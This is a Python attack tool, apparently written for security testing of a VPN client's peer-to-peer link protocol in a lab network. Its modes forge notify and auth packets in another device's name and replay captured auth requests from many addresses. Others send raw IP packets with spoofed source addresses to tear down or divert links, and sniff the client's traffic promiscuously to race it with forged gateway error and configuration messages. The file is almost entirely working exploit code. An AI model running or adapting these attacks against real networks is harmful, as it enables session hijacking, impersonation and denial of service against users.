#!/usr/bin/python3
# A stranger on the wan that forges what a client must not believe, written
# from the wire formats alone (the peer-link packets and key trees through
# dlkPeer.py's codecs, the gateway's 9-byte header by hand). It never holds a
# key the client trusts.
#
# Modes:
#   notifies   --to ADDR:PORT --vip V: COUNT notify requests that claim to
#              come from device V, each naming ENTRIES public addresses of
#              its own (203.x.y.z, never the same twice), a little apart.
#   probe      --to ADDR:PORT --vip V: one version-1 probe without any proof.
#   notify-echo --to ADDR:PORT --vip V: one notify naming ENTRIES public
#              addresses, and right after it a keepalive echo that the client
#              logs as it handles it (how long the notify held its worker).
#   replay     --to ADDR:PORT --pcap FILE: every auth request to ADDR in the
#              capture FILE (an on-path observer's), sent again from each of
#              COUNT addresses of its own (198.18.0.70 on, to be on the
#              interface already).
#   third      --to ADDR:PORT --vip V --pcap FILE: what another device of the
#              network can make: the receiver's public key read from one of
#              its notifies in FILE (a capture inside the tunnel, where any
#              device of the network gets it), and auth requests in V's name
#              from the stranger's address: one with the proof the key alone
#              gives (the build before: the proof text under RC4 keyed with
#              MD5 of the key), one under a secret of the forger's own with
#              the key.
#   observed   --to ADDR:PORT --pcap FILE: sends nothing; what the capture
#              FILE holds for replay and third so far (while it still runs):
#              the distinct auth requests to ADDR, and whether a notify there
#              carries a public key.
#   divert     --to ADDR:PORT --vip V: a version-1 probe in V's name, then
#              version-1 probe replies (a MAC of its own), every --every
#              seconds for --seconds, from --bind: what would place V's link
#              at the stranger's address.
#   unlink     --to ADDR:PORT --vip V: with V itself as the IP source (a raw
#              socket; the LAN has no reverse-path filter), COUNT times a
#              DNCN_DISABLE, a version-1 disabled signal and a notify in V's
#              name that carries a key of the stranger's.
#   ka-replies --to ADDR:PORT --vip V: keepalive replies (type 8) in V's
#              name, from --bind and with V as the IP source, every --every
#              seconds for --seconds.
#   steps      --sniff IF --client ADDR --gw ADDR:PORT: watches IF for the
#              client's datagrams to the gateway and answers every port they
#              come from, in plain text, with an error 97 and a configuration
#              header of its own, one every millisecond or so, for --seconds.
# Output: one JSON line {"summary": {...}} on standard output.
import argparse
import hashlib
import json
import os
import socket
import struct
import sys
import time

sys.path.insert(0, os.path.dirname(os.path.abspath(__file__)))
import dlkPeer  # noqa: E402  (the peer-link codecs)

NOTIFY_REQUEST, NOTIFY_RESPONSE, AUTH_REQUEST, KA_ECHO, OLD_PROBE = 1, 2, 3, 7, 1
DISABLE, KA_REPLY, OLD_REPLY, OLD_DISABLED = 6, 8, 2, 7
GW_CMD_ERROR, GW_CMD_CONFIG_GET = 11, 31


def endpoint(text):
    host, port = text.rsplit(":", 1)
    return host, int(port)


def addresses(first, count):
    """count public addresses numbered from first, 203.a.b.c (c from 1)."""
    out = []
    for n in range(first, first + count):
        out.append("203.%d.%d.%d" % (n // 62500 % 250, n // 250 % 250, n % 250 + 1))
    return out


def forged_notify(key, vip, first, count):
    ips = [{"ip": a, "port": dlkPeer.port_wire(4500), "ip_type": 1, "hops": 1} for a in addresses(first, count)]
    tree = {"pub_key": key.pub, "encrypt_algo": 50, "hmac_type": 30, "mac_addr": bytes([2, 0, 0, 0, 0, 0x66]),
            "dlk_ips": ips}
    return dlkPeer.packet(2, NOTIFY_REQUEST, dlkPeer.tree_bytes(tree), vip)


def udp_payloads(path):
    """(src, dst, dport, payload) of every IPv4 UDP datagram in a pcap file
    (Ethernet, Linux cooked v1 or v2 framing)."""
    data = open(path, "rb").read()
    if len(data) < 24:
        return []
    link = struct.unpack("<I", data[20:24])[0]
    skip = {1: 14, 113: 16, 276: 20}.get(link)
    out, off = [], 24
    while skip is not None and off + 16 <= len(data):
        incl = struct.unpack("<I", data[off + 8:off + 12])[0]
        frame = data[off + 16:off + 16 + incl]
        off += 16 + incl
        ip = frame[skip:]
        if len(ip) < 28 or ip[0] >> 4 != 4 or ip[9] != 17:
            continue
        ihl = (ip[0] & 15) * 4
        dport = struct.unpack(">H", ip[ihl + 2:ihl + 4])[0]
        out.append((socket.inet_ntoa(ip[12:16]), socket.inet_ntoa(ip[16:20]), dport, ip[ihl + 8:]))
    return out


def dlt_of(payload):
    """(type, vip, tree) of a version-2 peer-link packet, else None."""
    p = dlkPeer.parse_packet(payload)
    if not p or p[0] != 2:
        return None
    try:
        tree = dlkPeer.tree_decode(dlkPeer.UM.FromString(p[3])) if p[3] else {}
    except Exception:  # noqa: BLE001 - not a key tree
        return None
    return p[1], p[2], tree


def auth_requests(path, host):
    """The distinct auth requests to host in the capture at path."""
    seen = []
    for src, dst, dport, payload in udp_payloads(path):
        d = dlt_of(payload)
        if dst == host and d and d[0] == AUTH_REQUEST and payload not in seen:
            seen.append(payload)
    return seen


def public_key(path):
    """The last public key a notify in the capture at path carries, or None."""
    key = None
    for src, dst, dport, payload in udp_payloads(path):
        d = dlt_of(payload)
        if d and d[0] in (NOTIFY_REQUEST, NOTIFY_RESPONSE) and len(d[2].get("pub_key", b"")) == 57:
            key = d[2]["pub_key"]
    return key


def observed(a, sock):
    host, port = endpoint(a.to)
    return {"requests": len(auth_requests(a.pcap, host)), "key": public_key(a.pcap) is not None}


def replay(a, sock):
    host, port = endpoint(a.to)
    seen = auth_requests(a.pcap, host)
    base = [int(x) for x in a.replay_from.split(".")]
    for i in range(a.count):
        src = "%d.%d.%d.%d" % (base[0], base[1], base[2], base[3] + i)
        s = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
        s.bind((src, 7000 + i))
        for payload in seen:
            s.sendto(payload, (host, port))
        s.close()
    return {"requests": len(seen), "sources": a.count}


def third(a, sock):
    host, port = endpoint(a.to)
    key = public_key(a.pcap)
    if key is None:
        return {"key": False, "sent": 0}
    me = dlkPeer.Key()
    own_secret = me.secret(key)
    proofs = [dlkPeer.rc4(hashlib.md5(key).digest(), b"ostrel dlt proof"),
              dlkPeer.proof(own_secret, dlkPeer.AUTH_REQUEST_PROOF, bytes(16), a.vip, a.client_vip, (host, port))]
    for auth in proofs:
        tree = {"auth_data": auth, "dlk_ip": {"ip": host, "port": dlkPeer.port_wire(port), "ip_type": 1}}
        sock.sendto(dlkPeer.packet(2, AUTH_REQUEST, dlkPeer.tree_bytes(tree), a.vip), (host, port))
    return {"key": True, "sent": len(proofs)}


def gw_plain(command, payload):
    """A gateway message in plain text: command, length, flags 0x04, next hop 0."""
    body = payload
    if command in (31, 32, 34) and len(body) < 13:
        body = body + bytes(13 - len(body))
    return struct.pack(">HHB", command, len(payload), 0x04) + bytes(4) + body


def notifies(a, sock):
    key = dlkPeer.Key()
    for i in range(a.count):
        sock.sendto(forged_notify(key, a.vip, a.first + i * a.entries, a.entries), endpoint(a.to))
        if i % 20 == 19:
            time.sleep(0.02)  # the client's queue takes 40 messages at a time
    return {"notifies": a.count, "entries": a.entries}


def probe(a, sock):
    sock.sendto(dlkPeer.packet(1, OLD_PROBE, b"\x02\x00\x32\x00\x1e", a.vip), endpoint(a.to))
    return {"probe": 1}


def notify_echo(a, sock):
    key = dlkPeer.Key()
    sock.sendto(forged_notify(key, a.vip, a.first, a.entries), endpoint(a.to))
    sock.sendto(dlkPeer.packet(2, KA_ECHO, b"", a.vip), endpoint(a.to))
    return {"notifies": 1, "entries": a.entries, "echo": 1}


def spoofed(src, dst, payload, sport=4500):
    """A UDP datagram with any IP source (checksum 0: none, as IPv4 allows)."""
    raw = socket.socket(socket.AF_INET, socket.SOCK_RAW, socket.IPPROTO_RAW)
    udp = struct.pack(">HHHH", sport, dst[1], 8 + len(payload), 0) + payload
    ip = struct.pack(">BBHHHBBH4s4s", 0x45, 0, 20 + len(udp), 0, 0, 64, 17, 0, socket.inet_aton(src),
                     socket.inet_aton(dst[0]))
    raw.sendto(ip + udp, (dst[0], 0))
    raw.close()


def divert(a, sock):
    to = endpoint(a.to)
    sock.sendto(dlkPeer.packet(1, OLD_PROBE, b"\x02\x00\x32\x00\x1e", a.vip), to)
    sent = 1
    end = time.time() + a.seconds
    while time.time() < end:
        sock.sendto(dlkPeer.packet(1, OLD_REPLY, bytes([2, 0, 0, 0, 0, 0x66]), a.vip), to)
        sent += 1
        time.sleep(a.every)
    return {"divert": sent}


def unlink(a, sock):
    to = endpoint(a.to)
    key = dlkPeer.Key()
    for _ in range(a.count):
        spoofed(a.vip, to, dlkPeer.packet(2, DISABLE, b"", a.vip))
        spoofed(a.vip, to, dlkPeer.packet(1, OLD_DISABLED, b"", a.vip))
        spoofed(a.vip, to, forged_notify(key, a.vip, a.first, 1))
        time.sleep(0.05)
    return {"unlink": a.count}


def ka_replies(a, sock):
    to = endpoint(a.to)
    reply = dlkPeer.packet(2, KA_REPLY, b"", a.vip)
    sent = 0
    end = time.time() + a.seconds
    while time.time() < end:
        sock.sendto(reply, to)
        spoofed(a.vip, to, reply)
        sent += 2
        time.sleep(a.every)
    return {"replies": sent}


def steps(a, sock):
    raw = socket.socket(socket.AF_PACKET, socket.SOCK_RAW, socket.htons(0x0800))
    raw.bind((a.sniff, 0))
    # Promiscuous, so that what the bridge forwards is seen too.
    mreq = struct.pack("iHH8s", socket.if_nametoindex(a.sniff), 1, 0, b"")
    raw.setsockopt(263, 1, mreq)  # SOL_PACKET, PACKET_ADD_MEMBERSHIP, PACKET_MR_PROMISC
    raw.setblocking(False)
    client = socket.inet_aton(a.client)
    gw_host, gw_port = endpoint(a.gw)
    gw = socket.inet_aton(gw_host)
    error = gw_plain(GW_CMD_ERROR, struct.pack(">I", 97))
    config = gw_plain(GW_CMD_CONFIG_GET, struct.pack(">IIH", 4096, 0, 1000))
    ports = []
    sent = 0
    print("READY", flush=True)
    end = time.time() + a.seconds
    while time.time() < end:
        while True:
            try:
                frame = raw.recv(2048)
            except BlockingIOError:
                break
            ip = frame[14:]
            if len(ip) < 28 or ip[9] != 17:
                continue
            ihl = (ip[0] & 15) * 4
            if ip[12:16] != client or ip[16:20] != gw:
                continue
            sport, dport = struct.unpack(">HH", ip[ihl:ihl + 4])
            if dport == gw_port and sport not in ports:
                ports.append(sport)
        for p in ports:
            sock.sendto(error, (a.client, p))
            sock.sendto(config, (a.client, p))
            sent += 2
        time.sleep(0.001)
    return {"ports": ports, "sent": sent}


def main():
    ap = argparse.ArgumentParser()
    ap.add_argument("mode", choices=["notifies", "probe", "notify-echo", "steps", "replay", "third", "observed",
                                     "divert", "unlink", "ka-replies"])
    ap.add_argument("--bind", default="198.18.0.66:0")
    ap.add_argument("--to", default="")
    ap.add_argument("--vip", default="10.8.3.18")
    ap.add_argument("--count", type=int, default=1000)
    ap.add_argument("--entries", type=int, default=16)
    ap.add_argument("--first", type=int, default=0)
    ap.add_argument("--sniff", default="br0")
    ap.add_argument("--client", default="198.18.0.11")
    ap.add_argument("--gw", default="198.18.0.1:4500")
    ap.add_argument("--seconds", type=float, default=20)
    ap.add_argument("--every", type=float, default=0.1)
    ap.add_argument("--pcap", default="")
    ap.add_argument("--replay-from", default="198.18.0.70")
    ap.add_argument("--client-vip", default="10.8.3.17")
    a = ap.parse_args()
    sock = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
    sock.bind(endpoint(a.bind))
    run = {"notifies": notifies, "probe": probe, "notify-echo": notify_echo, "steps": steps, "replay": replay,
           "third": third, "observed": observed, "divert": divert, "unlink": unlink, "ka-replies": ka_replies}[a.mode]
    print(json.dumps({"summary": run(a, sock)}), flush=True)


if __name__ == "__main__":
    sys.exit(main())
